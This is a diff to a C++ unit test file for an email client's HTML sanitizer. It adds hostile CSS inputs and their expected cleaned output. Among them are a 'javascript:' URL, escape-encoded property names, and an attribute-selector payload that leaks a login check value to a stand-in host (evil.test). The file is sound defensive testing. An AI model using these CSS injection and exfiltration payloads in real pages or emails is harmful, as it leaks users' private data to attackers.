@@ -296,8 +296,15 @@ TEST(HtmlSanitizer, ChecksStyleSheetsAndStyleAttributes) {
          "<style>\r\n.qavo-mail b{color:RED !important;}\r\n</style>"},
         {"<style>@media screen and (max-width:600px){.a{width:100%!important}td{position:fixed}}</style>",
          "<style>\r\n@media screen and (max-width:600px){\r\n.qavo-mail .a{width:100% !important;}\r\n}\r\n</style>"},
-        {"<style>@keyframes k{from{position:fixed}to{color:red}}@font-face{font-family:f;src:url(javascript:x)}</style>",
-         "<style>\r\n@keyframes k{to{color:red;}\r\n}\r\n@font-face{font-family:f;}\r\n</style>"},
+        {"<style>@keyframes k{from{position:fixed}to{color:red}}@font-face{font-family:serif;src:url(http://x/f.woff)}</style>",
+         "<style>\r\n@keyframes k{to{color:red;}\r\n}\r\n</style>"},
+        {"<style>a{\\70 osition:fixed;color:red}</style>", "<style>\r\n.qavo-mail a{color:red;}\r\n</style>"},
+        // Attribute selectors that could read the login check value out of
+        // the rewritten image URLs, and attr().
+        {"<style>img[src*=\"check=1\"]{background:url(http://evil.test/1)} td[BACKGROUND^=\"/\"], "
+         ":has([\\73 rc]), [style*=x], [ *|src], a[x-apple-data-detectors], [class~=\"big\"]{color:red}"
+         " i{content:attr(src)}</style>",
+         "<style>\r\n.qavo-mail a[x-apple-data-detectors],.qavo-mail [class~=\"big\"]{color:red;}\r\n</style>"},
         // Nested rules are not kept; the declarations around them are.
         {"<style>a{b{color:red};color:blue}</style>", "<style>\r\n.qavo-mail a{color:blue;}\r\n</style>"},
         // The end of the style element ends it, also inside a CSS string;
@@ -367,6 +374,7 @@ TEST(HtmlSanitizer, EndsWellFormedAfterHostileOrHugeInput) {
         "<a href=\"" + std::string(1 << 20, 'a') + "\">x</a>",
         "<textarea>" + std::string(100000, 'x'),
         "<title>unclosed",
+        [] { std::string s = "<a"; for (int i = 0; i < 200000; ++i) s += " a" + std::to_string(i % 1000); return s + ">x"; }(),
         "<div style=\"" + std::string(50000, '{') + "\">x",
     };
     for (const std::string& input : inputs) {
